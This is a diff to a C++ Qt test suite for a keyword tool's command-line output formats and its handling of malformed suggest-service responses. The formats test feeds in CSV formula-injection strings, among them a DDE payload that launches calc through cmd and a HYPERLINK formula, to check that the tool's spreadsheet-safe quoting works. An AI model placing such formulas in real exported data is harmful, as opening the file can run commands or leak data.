@@ -12,8 +12,11 @@
 #include "web/HttpSession.h"
 #include "web/QueryEncoding.h"
 
+#include <QBuffer>
 #include <QDir>
 #include <QFile>
+#include <QJsonArray>
+#include <QJsonDocument>
 #include <QProcess>
 #include <QSet>
 #include <QSignalSpy>
@@ -191,7 +194,7 @@ QList<QByteArrayList> countsIn(const QString& path, int expectedRows)
 // What the window's Save Results writes for the same list and answers: the
 // list imported as the window imports it, the core's count run, saveCsvFile.
 QByteArray windowResults(const QString& listPath, const Endpoints& endpoints, bool broad,
-                         const QString& savePath)
+                         const QString& savePath, ResultsForm form = ResultsForm::Csv)
 {
     const KeywordFileRead read = readKeywordFile(listPath);
     KeywordTableModel table;
@@ -204,7 +207,7 @@ QByteArray windowResults(const QString& listPath, const Endpoints& endpoints, bo
     run.start();
     if (ended.isEmpty() && !ended.wait(20000))
         return {};
-    if (!saveCsvFile(savePath, table).ok)
+    if (!saveCsvFile(savePath, table, form).ok)
         return {};
     return readAll(savePath);
 }
@@ -372,6 +375,9 @@ private slots:
             << QStringList{"counts", "list.txt", "--out"} << QByteArray("--out needs a file name");
         QTest::newRow("--resume without --out")
             << QStringList{"counts", "list.txt", "--resume"} << QByteArray("--resume needs --out");
+        QTest::newRow("unknown --format")
+            << QStringList{"counts", "list.txt", "--format", "xls"}
+            << QByteArray("--format takes csv, excel or tsv, not xls");
         QTest::newRow("--broad for suggest")
             << QStringList{"suggest", "golf", "--broad"} << QByteArray("--broad goes with counts");
         QTest::newRow("missing list")
@@ -510,6 +516,135 @@ private slots:
         QCOMPARE(read.rows.size(), 28); // "golf one", then "golf", "golf a one" ... "golf z one"
         QCOMPARE(read.rows.text(0, KeywordTableModel::KeywordText), QByteArrayView("golf one"));
         QCOMPARE(read.rows.text(27, KeywordTableModel::KeywordText), QByteArrayView("golf z one"));
+    }
+
+    // --format writes the three forms of Save Results byte for byte, the
+    // spreadsheet forms' formula guard included, to --out or to stdout.
+    void formats_data()
+    {
+        QTest::addColumn<QString>("command");
+        QTest::addColumn<QString>("format");
+        QTest::addColumn<int>("form");
+        QTest::addColumn<bool>("toFile");
+        QTest::newRow("counts, excel to a file") << "counts"
+                                                 << "excel" << int(ResultsForm::ExcelCsv) << true;
+        QTest::newRow("counts, tsv to stdout") << "counts"
+                                               << "tsv" << int(ResultsForm::TabSeparated) << false;
+        QTest::newRow("counts, csv to stdout") << "counts"
+                                               << "csv" << int(ResultsForm::Csv) << false;
+        QTest::newRow("suggest, excel to stdout") << "suggest"
+                                                  << "excel" << int(ResultsForm::ExcelCsv) << false;
+        QTest::newRow("suggest, tsv to a file") << "suggest"
+                                                << "tsv" << int(ResultsForm::TabSeparated) << true;
+    }
+    void formats()
+    {
+        QFETCH(QString, command);
+        QFETCH(QString, format);
+        QFETCH(int, form);
+        QFETCH(bool, toFile);
+        QTemporaryDir dir;
+        const QByteArrayList formulas = {"=HYPERLINK(\"http://x\"&A1,\"click\")",
+                                         "+1+cmd|' /C calc'!A0",
+                                         "-2+3",
+                                         "@SUM(1,2)",
+                                         "'=1",
+                                         "gr\xc3\xbcn"};
+        Engines engines(formulas);
+        LoopbackHttp service;
+        service.on("/complete", [&formulas](const httplib::Request& req, httplib::Response& res) {
+            QJsonArray phrases;
+            for (const QByteArray& f : formulas)
+                phrases << QString::fromUtf8(f);
+            const QJsonArray body{QString::fromStdString(req.get_param_value("q")), phrases};
+            res.set_content(QJsonDocument(body).toJson().toStdString(), "application/json");
+        });
+        // What the window's Save Results writes for the same answers.
+        QByteArray expected;
+        QStringList arguments;
+        if (command == "counts") {
+            writeFile(dir.filePath("list.txt"), listOf(formulas));
+            writeFile(dir.filePath("services.ini"), engines.servicesIni(0));
+            arguments = {"counts", "list.txt"};
+            expected = windowResults(dir.filePath("list.txt"), engines.endpoints(), false,
+                                     dir.filePath("window"), ResultsForm(form));
+        } else {
+            writeFile(dir.filePath("services.ini"), "[Suggest]\nURL=" + service.base() +
+                                                        "/complete\nFormat=opensearch\n"
+                                                        "Expand=none\n");
+            arguments = {"suggest", "golf"};
+            KeywordTableModel window;
+            for (int i = 0; i < formulas.size(); ++i)
+                window.appendRow(QByteArray::number(i + 1), {formulas[i], {}, {}, {}, {}});
+            QBuffer buffer;
+            buffer.open(QIODevice::WriteOnly);
+            QVERIFY(writeResults(&buffer, window, ResultsForm(form)).ok);
+            expected = buffer.data();
+        }
+        arguments << QStringList{"--services", "services.ini", "--quiet", "--format", format};
+        if (toFile)
+            arguments << QStringList{"--out", "results.txt"};
+
+        const CliResult result = runCli(dir.path(), arguments);
+        QVERIFY2(result.exitCode == 0, result.err.constData());
+        QCOMPARE(toFile ? readAll(dir.filePath("results.txt")) : result.out, expected);
+        // The guard is there, and undone when read back.
+        QCOMPARE(expected.contains("'=HYPERLINK(") && expected.contains("''=1"),
+                 form != int(ResultsForm::Csv));
+        const ResultsRead back = readResults(expected);
+        QVERIFY2(back.ok, qPrintable(back.error));
+        QCOMPARE(back.rows.size(), formulas.size());
+        for (int i = 0; i < formulas.size(); ++i)
+            QCOMPARE(back.rows.text(i, KeywordTableModel::KeywordText),
+                     QByteArrayView(formulas[i]));
+    }
+
+    // Answers suggest cannot read are named on stderr, as the window names
+    // them; with none read from any source the run exits 1, with some it
+    // keeps what it read.
+    void unreadableAnswers_data()
+    {
+        QTest::addColumn<QByteArray>("body");
+        QTest::addColumn<bool>("seedReadable"); // the seed's answer is good; ten others are not
+        QTest::addColumn<QByteArray>("says");
+        const QByteArray deep = QByteArray(1000000, '[') + QByteArray(1000000, ']');
+        QTest::newRow("nested a million deep") << deep << false << QByteArray("not JSON (");
+        QTest::newRow("phrase of the wrong type")
+            << QByteArray("[\"golf\",[\"golf one\",7]]") << false
+            << QByteArray("a phrase that is not text");
+        QTest::newRow("NUL") << QByteArray("[\"golf\",[\"golf\0one\"]]", 22) << false
+                             << QByteArray("not JSON (");
+        QTest::newRow("invalid UTF-8")
+            << QByteArray("[\"golf\",[\"golf \xff\"]]") << false << QByteArray("not JSON (");
+        QTest::newRow("some read")
+            << QByteArray("[\"golf\",[\"golf one\",7]]") << true
+            << QByteArray("Skipped the answer for \"golf 9\": a phrase that is not text.");
+    }
+    void unreadableAnswers()
+    {
+        QFETCH(QByteArray, body);
+        QFETCH(bool, seedReadable);
+        QFETCH(QByteArray, says);
+        QTemporaryDir dir;
+        LoopbackHttp service;
+        service.on("/complete", [&](const httplib::Request& req, httplib::Response& res) {
+            const bool good = seedReadable && req.get_param_value("q") == "golf";
+            res.set_content(good ? "[\"golf\",[\"golf one\"]]" : body.toStdString(),
+                            "application/json");
+        });
+        writeFile(dir.filePath("services.ini"), "[Suggest]\nURL=" + service.base() +
+                                                    "/complete\nFormat=opensearch\nExpand=" +
+                                                    (seedReadable ? "digits" : "none") + "\n");
+        const CliResult result =
+            runCli(dir.path(), {"suggest", "golf", "--services", "services.ini", "--quiet"});
+        QVERIFY2(result.exitCode == (seedReadable ? 0 : 1), result.err.constData());
+        QVERIFY2(result.err.contains("keyword-zanthe-cli: Skipped the answer for \"golf") &&
+                     result.err.contains(says),
+                 result.err.constData());
+        QCOMPARE(result.err.contains("none of the answers could be read"), !seedReadable);
+        const ResultsRead read = readResults(result.out);
+        QVERIFY2(read.ok, qPrintable(read.error));
+        QCOMPARE(read.rows.size(), seedReadable ? 1 : 0);
     }
 
     // A long list in two parts through GNU parallel, as the README shows it
